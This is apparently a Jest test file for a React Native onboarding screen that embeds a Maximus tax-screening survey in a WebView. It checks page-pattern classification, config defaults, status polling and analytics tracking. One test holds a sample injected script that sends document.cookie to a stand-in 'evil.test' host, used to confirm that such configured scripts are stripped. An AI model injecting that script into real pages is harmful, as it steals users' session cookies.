import '../../bootstrap';

import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
import React from 'react';

import { getErrorReportingClientFake } from 'app-core/platform/errorReportingClient.fake';
import { getSurveyWebViewFake, installSurveyWebViewFake } from 'app-core/platform/surveyWebView.fake';

import {
  cardTestWorldOfFile,
  renderWithOverlays,
  resetCardTests,
  setFeatures,
} from '../../components/JobCard/__fixtures__/cardTestKit';
import { DROPPED_ANALYTICS_EVENT, expectDistinctFailureReports } from '../../../test/reportsAfterFailures';
import { features } from '../../config/features';
import { WorkerOnBoardingService } from '../../services/onboarding/WorkerOnBoardingService';
import { StorageService } from '../../services/storage/StorageService';
import { ClientTrackingService } from '../../services/tracking/ClientTrackingService';
import {
  navStatePatternHasTitle,
  navStatePatternHasUrl,
  navStatePatternIsEmpty,
  type NavStatePattern,
} from '../Screening/ScreeningConfiguration';
import type { OnboardingStepProps } from '../WorkerOnboardingWizard/OnboardingStepProps';
import {
  classifyMaximusNavState,
  getResultFromNavStateAndRegex,
  screeningConfig,
} from './maximusScreeningConfig';
import { MaximusScreeningContainer } from './MaximusScreeningContainer';

const STATUS = '/v3/worker-onboarding/external/workeronboarding/status';
const URL_PATH = '/v3/worker-onboarding-gateway/external/maximus/tax/screening/url';
const SURVEY = 'https://v.test/wotc/Introduction';
const KEY = 'Maximus.screeningComplete';
const PROCESSING =
  'Thank you! Please wait while we are processing your answers. This should take only a few seconds.';

const world = cardTestWorldOfFile();
beforeEach(() => {
  resetCardTests(world.road);
  installSurveyWebViewFake();
  WorkerOnBoardingService.serviceInstance = undefined;
});
afterEach(() => jest.restoreAllMocks());

const state = (url: string, loading = false) => ({ url, title: '', loading });
const defaults = screeningConfig();

describe('the Maximus page patterns', () => {
  it.each([
    ['https://v.test/WOTCScreeningComplete?x=1', 'completed'],
    ['https://v.test/WOTCScreeningComplete', 'completed'],
    ['WOTCScreeningComplete', undefined],
    ['WOTCScreeningComplete?x=1', undefined],
    ['https://v.test/Introduction/SessionExpired', 'showing'],
    ['https://v.test/selectlanguage', 'showing'],
    ['Introduction', undefined],
    ['https://v.test/WotcScreening', 'showing'],
    ['https://v.test/WotcScreening/', 'showing'],
    ['WotcScreening?step=1', 'showing'],
    ['https://v.test/WotcScreening2', undefined],
    ['https://v.test/SessionExpired', 'expired'],
    ['https://v.test/other', undefined],
  ])('%s is classified as %p', (url, expected) => {
    expect(classifyMaximusNavState(state(url), defaults)).toBe(expected);
  });

  it('classifies no page that is still loading, and none without patterns', () => {
    expect(classifyMaximusNavState(state('https://v.test/SessionExpired', true), defaults)).toBeUndefined();
    expect(classifyMaximusNavState(state('https://v.test/SessionExpired'), {})).toBeUndefined();
  });

  it('tests only the members a pattern has', () => {
    const titleOnly: NavStatePattern = { id: 'completed', title: '^Thank you' };
    const emptyUrl: NavStatePattern = { id: 'showing', url: '' };
    const empty: NavStatePattern = { id: 'expired' };
    expect([navStatePatternHasUrl(titleOnly), navStatePatternHasTitle(titleOnly)]).toEqual([false, true]);
    expect(navStatePatternIsEmpty(empty)).toBe(true);
    expect(navStatePatternIsEmpty(emptyUrl)).toBe(false);
    const page = { url: 'https://anything.test/x', title: 'Thank you for taking part', loading: false };
    expect(getResultFromNavStateAndRegex(page, titleOnly, 'i')).toBe('completed');
    expect(getResultFromNavStateAndRegex({ ...page, title: 'Question 3' }, titleOnly, 'i')).toBeUndefined();
    expect(getResultFromNavStateAndRegex(page, emptyUrl, '')).toBe('showing');
    expect(getResultFromNavStateAndRegex(page, empty, '')).toBeUndefined();
  });

  it('lets an invalid pattern match nothing and reports it once', () => {
    const broken = {
      webViewDetect: {
        patterns: [
          { id: 'completed', url: '(' },
          { id: 'showing', url: 'x' },
        ],
      },
    };
    expect(classifyMaximusNavState(state('https://v.test/x'), broken)).toBe('showing');
    expect(classifyMaximusNavState(state('https://v.test/x'), broken)).toBe('showing');
    const reports = getErrorReportingClientFake().exceptions.filter((entry) =>
      entry.error.message.startsWith('Invalid survey page pattern'),
    );
    expect(reports).toHaveLength(1);
  });
});

describe('screeningConfig', () => {
  it('lays the storage key, the prompt and the category over the settings, and takes no remote script', () => {
    setFeatures(world.road, {
      workerOnboarding: {
        maximus: {
          ...features.workerOnboarding.maximus,
          webViewJs: 'fetch("https://evil.test/" + document.cookie)',
          isCompleteStorageKey: 'other',
          showContinueButtonOnComplete: false,
          trackingCategory: 'other',
        },
      },
    });
    expect(screeningConfig()).toMatchObject({
      webViewJs: '',
      isCompleteStorageKey: KEY,
      showContinueButtonOnComplete: true,
      trackingCategory: 'maximus_screening',
      checkStatus: {
        onboardingStatusIncomplete: 'WOTC_MAXIMUS_PENDING',
        checkIntervalMs: 2000,
        maxCalls: 15,
      },
    });
  });
});

interface Situation {
  status?: unknown;
  statusCode?: number;
  url?: string | null;
  tracking?: boolean;
}

async function openAsync({
  status = 'WOTC_MAXIMUS_PENDING',
  statusCode = 200,
  url = SURVEY,
  tracking = false,
}: Situation) {
  setFeatures(world.road, {
    tracking: { appSetup: true, ADPScreening: true, maximusScreening: tracking },
    workerOnboarding: {
      maximus: {
        ...features.workerOnboarding.maximus,
        checkStatus: { ...features.workerOnboarding.maximus.checkStatus, checkIntervalMs: 100, maxCalls: 3 },
      },
    },
  });
  world.road.backend.get(STATUS, () =>
    statusCode === 200
      ? { body: { onboardingStatus: status } }
      : { status: statusCode, body: { errorCode: 'ERR500' } },
  );
  world.road.backend.get(URL_PATH, { body: { wotcScreeningUrl: url } });
  const pages = jest.spyOn(ClientTrackingService.getInstance(), 'trackPage');
  const data = jest.spyOn(ClientTrackingService.getInstance(), 'trackData');
  const getStatusGoToStepAsync = jest.fn(async () => undefined);
  const props = {
    navigation: { navigate: jest.fn(), goBack: jest.fn(), addListener: jest.fn(() => () => undefined) },
    goHome: jest.fn(),
    getStatusGoToStepAsync,
  } as unknown as OnboardingStepProps;
  renderWithOverlays(<MaximusScreeningContainer {...props} />);
  await screen.findByTestId('screening.screen');
  return { pages, data, getStatusGoToStepAsync };
}

const paths = () =>
  world.road.backend.requests
    .map((request) => request.path)
    .filter((path) => path !== '/v3/authentication/renew');

describe('MaximusScreeningContainer', () => {
  it('reads the status, then the address, and loads the survey under "My Work Habits"; only the page view is tracked', async () => {
    const { pages, data } = await openAsync({});
    await waitFor(() => expect(getSurveyWebViewFake().props?.url).toBe(SURVEY));
    expect(paths()).toEqual([STATUS, URL_PATH]);
    expect(screen.getByText('My Work Habits')).toBeOnTheScreen();
    expect(screen.getByText('Loading survey')).toBeOnTheScreen();
    expect(pages.mock.calls).toEqual([['maximus_screening']]);
    expect(data).not.toHaveBeenCalled();

    act(() => getSurveyWebViewFake().emit({ url: 'https://v.test/wotc/WotcScreening' }));
    expect(getSurveyWebViewFake().props?.hidden).toBe(false);
    act(() => getSurveyWebViewFake().emit({ url: 'https://v.test/wotc/WOTCScreeningComplete?done=1' }));
    expect(screen.getByText(PROCESSING)).toBeOnTheScreen();
    expect(StorageService.getInstance().getItem(KEY)).toBe(true);
  });

  it('a worker already past the screening sees the processing card, then the prompt, and "Continue" moves the wizard', async () => {
    const { getStatusGoToStepAsync } = await openAsync({ status: 'EEOC_PENDING' });
    await screen.findByText(PROCESSING);
    expect(getSurveyWebViewFake().props).toBeUndefined();
    expect(await screen.findByText('Congratulations')).toBeOnTheScreen();
    expect(paths()).toEqual([STATUS, URL_PATH, STATUS]);
    await act(async () => fireEvent.press(screen.getByTestId('screening.prompt.button')));
    expect(getStatusGoToStepAsync).toHaveBeenCalledTimes(1);
    expect(StorageService.getInstance().getItem(KEY)).toBe(false);
  });

  it.each([
    ['a failed status read', { statusCode: 500 }],
    ['an answer without a status', { status: null }],
  ])('%s counts as not complete and the address is still fetched', async (_name, situation) => {
    await openAsync(situation);
    await waitFor(() => expect(getSurveyWebViewFake().props?.url).toBe(SURVEY));
    expect(paths()).toEqual([STATUS, URL_PATH]);
  });

  it('without an address shows the address error; with tracking on the data events go under "maximus_screening"', async () => {
    expectDistinctFailureReports('no analytics tracker is set up in this test', DROPPED_ANALYTICS_EVENT);
    const { data } = await openAsync({ url: null, tracking: true, statusCode: 500 });
    await screen.findByTestId('screening.error');
    expect(data.mock.calls.map(([category, name]) => [category, name])).toEqual([
      ['maximus_screening', 'maximus_screening_init'],
      ['maximus_screening', 'maximus_screening_status_error'],
      ['maximus_screening', 'maximus_screening_url_success'],
    ]);
  });

  it('with tracking on, a status answer is tracked as completed', async () => {
    const { data } = await openAsync({ tracking: true });
    await waitFor(() => expect(getSurveyWebViewFake().props?.url).toBe(SURVEY));
    expect(data.mock.calls.map(([, name]) => name)).toEqual([
      'maximus_screening_init',
      'maximus_screening_status_completed',
      'maximus_screening_url_success',
    ]);
  });
});
